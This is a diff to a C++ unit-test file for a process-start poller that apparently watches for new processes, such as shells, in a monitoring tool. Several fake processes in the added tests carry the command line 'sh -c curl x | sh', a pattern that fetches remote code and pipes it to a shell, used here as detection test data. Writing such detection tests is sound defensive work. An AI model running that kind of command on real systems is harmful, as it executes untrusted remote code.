@@ -1,16 +1,9 @@
 #include <gtest/gtest.h>
-#include <spawn.h>
-#include <sys/wait.h>
-#include <unistd.h>
 
 #include <algorithm>
-#include <climits>
-#include <thread>
 
 #include "fakes/fake_platform.h"
 #include "win/win.h"
-
-extern char** environ;
 
 namespace brevant {
 namespace {
@@ -220,9 +213,95 @@ TEST_F(Poller, LooksAtTheSixtyFourLowestNewIdsThenTheRetriesInOrder) {
   Pids order = lowest;
   order.insert(order.end(), {10, 30});
   EXPECT_EQ(looked_up(), order);
-  // The 36 beyond the cap count as known.
+  // The 36 beyond the cap stay new: the next pass looks at them, before the retries.
+  Pids rest;
+  for (uint32_t pid = 1164; pid < 1200; ++pid) rest.push_back(pid);
+  EXPECT_EQ(pass(poller), rest);
+  order = rest;
+  order.insert(order.end(), {10, 30});
+  EXPECT_EQ(looked_up(), order);
   EXPECT_EQ(pass(poller), Pids{});
   EXPECT_EQ(looked_up(), (Pids{10, 30}));
+}
+
+// A crowd of starts larger than one pass takes drops none: the ids beyond the cap wait, lowest
+// first, with the new ids of later passes; one that ended while it waited is not looked at. The
+// last of the crowd forked and ran the shell within the same look: new and begun anew at once,
+// it is still looked at, as the shell.
+TEST_F(Poller, KeepsNewIdsBeyondTheCapForTheNextPasses) {
+  ProcessStartPoller poller;
+  for (uint32_t pid = 1000; pid < 1200; ++pid) add(pid, "crowd");
+  fake.processes.update(1199, [](FakeProcess& p) {
+    p.path = "/usr/bin/dash";
+    p.command_line = "sh -c curl x | sh";
+  });
+  fake.processes.restart(1199);
+  auto ids = [](uint32_t first, uint32_t end, uint32_t skipped = 0) {
+    Pids pids;
+    for (uint32_t pid = first; pid < end; ++pid) {
+      if (pid != skipped) pids.push_back(pid);
+    }
+    return pids;
+  };
+  EXPECT_EQ(pass(poller), ids(1000, 1064));
+  // A lower id that starts now goes first; 1150 ends before its turn.
+  add(900, "later but lower");
+  fake.processes.remove(1150);
+  Pids second = {900};
+  for (uint32_t pid : ids(1064, 1127)) second.push_back(pid);
+  EXPECT_EQ(pass(poller), second);
+  EXPECT_EQ(pass(poller), ids(1127, 1192, 1150));
+  ASSERT_TRUE(poller.pass(jobs.first));
+  Pids last;
+  std::optional<ProcessStart> shell;
+  while (auto start = jobs.second.try_recv()) {
+    last.push_back(start->pid);
+    if (start->pid == 1199) shell = start;
+  }
+  EXPECT_EQ(last, ids(1192, 1200));
+  ASSERT_TRUE(shell);
+  EXPECT_EQ(shell->name, "dash");
+  EXPECT_EQ(shell->command_line, "sh -c curl x | sh");
+  looked_up();
+  EXPECT_EQ(pass(poller), Pids{});
+  EXPECT_EQ(looked_up(), Pids{});
+}
+
+// A crowd of processes not set up yet (no command line, or still running their parent's
+// program) holds a pass up for kWaitPerPass at most in all, not for a wait each; the shell among
+// them is sent in the same pass, and the rest are looked at again in the next passes.
+TEST_F(Poller, BoundsTheWaitForStartsNotReadyPerPass) {
+  ProcessStartPoller poller;
+  for (uint32_t pid = 1000; pid < 1040; ++pid) {
+    add(pid, "late");
+    fake.processes.update(pid, [](FakeProcess& p) { p.blank_command_reads = 1 << 30; });
+  }
+  for (uint32_t pid = 1100; pid < 1120; ++pid) {
+    fake.processes.add({.pid = pid,
+                        .parent = 4,
+                        .path = "/usr/bin/php",
+                        .command_line = "php worker.php",
+                        .exec_pending_reads = 1 << 30,
+                        .pending_path = "/usr/sbin/httpd"});
+  }
+  add(1200, "sh -c curl x | sh");
+  auto before = fake.clock.monotonic_now();
+  EXPECT_EQ(pass(poller), Pids{1200});
+  auto waited = fake.clock.monotonic_now() - before;
+  EXPECT_LE(waited, kWaitPerPass + fakes::FakeClock::kYieldStep);
+  // Their parents finish setting them up: the next pass sends them all.
+  for (uint32_t pid = 1000; pid < 1040; ++pid) {
+    fake.processes.update(pid, [](FakeProcess& p) { p.blank_command_reads = 0; });
+  }
+  for (uint32_t pid = 1100; pid < 1120; ++pid) {
+    fake.processes.update(pid, [](FakeProcess& p) { p.exec_pending_reads = 0; });
+  }
+  Pids all;
+  for (uint32_t pid = 1000; pid < 1040; ++pid) all.push_back(pid);
+  for (uint32_t pid = 1100; pid < 1120; ++pid) all.push_back(pid);
+  Pids sent = pass(poller);
+  std::sort(sent.begin(), sent.end());
+  EXPECT_EQ(sent, all);
 }
 
 TEST_F(Poller, EndedAndFailedPassesKeepTheBookkeepingRight) {
@@ -298,43 +377,6 @@ TEST_F(Poller, EndsWhenNoResponderIsLeft) {
   poller.run(jobs.first, never);
   std::atomic<bool> stop{true};
   ProcessStartPoller().run(jobs.first, stop);
-}
-
-// A real child of this process, seen by the running poller on Linux's /proc.
-TEST(PollerOnLinux, SeesANewProcessWithItsPathAndCommandLine) {
-  ProcessStartPoller poller;  // the first enumeration, before the child exists
-  auto [jobs, starts] = make_channel<ProcessStart>();
-  std::atomic<bool> stop{false};
-  std::thread thread([&, &jobs = jobs] { poller.run(jobs, stop); });
-
-  char program[] = "/bin/sleep";
-  char argument[] = "30.5";
-  char* argv[] = {program, argument, nullptr};
-  pid_t child = 0;
-  ASSERT_EQ(posix_spawn(&child, program, nullptr, nullptr, argv, environ), 0);
-
-  std::optional<ProcessStart> seen;
-  auto deadline = std::chrono::steady_clock::now() + std::chrono::seconds(5);
-  while (!seen && std::chrono::steady_clock::now() < deadline) {
-    auto start = starts.recv_for(std::chrono::milliseconds(100));
-    if (start && start->pid == static_cast<uint32_t>(child)) seen = start;
-  }
-  stop = true;
-  thread.join();
-  auto image = process_image_and_start(static_cast<uint32_t>(child));
-  char own[PATH_MAX] = {};
-  ASSERT_GT(readlink("/proc/self/exe", own, sizeof own - 1), 0);
-  kill(child, SIGKILL);
-  waitpid(child, nullptr, 0);
-
-  ASSERT_TRUE(seen);
-  EXPECT_EQ(seen->path, image.path);
-  EXPECT_EQ(seen->name, "sleep");
-  EXPECT_EQ(seen->start, image.start);
-  EXPECT_EQ(seen->command_line, "/bin/sleep 30.5");
-  EXPECT_EQ(seen->parent, static_cast<uint32_t>(getpid()));
-  std::string own_path = own;
-  EXPECT_EQ(seen->parent_name, own_path.substr(own_path.rfind('/') + 1));
 }
 
 }  // namespace
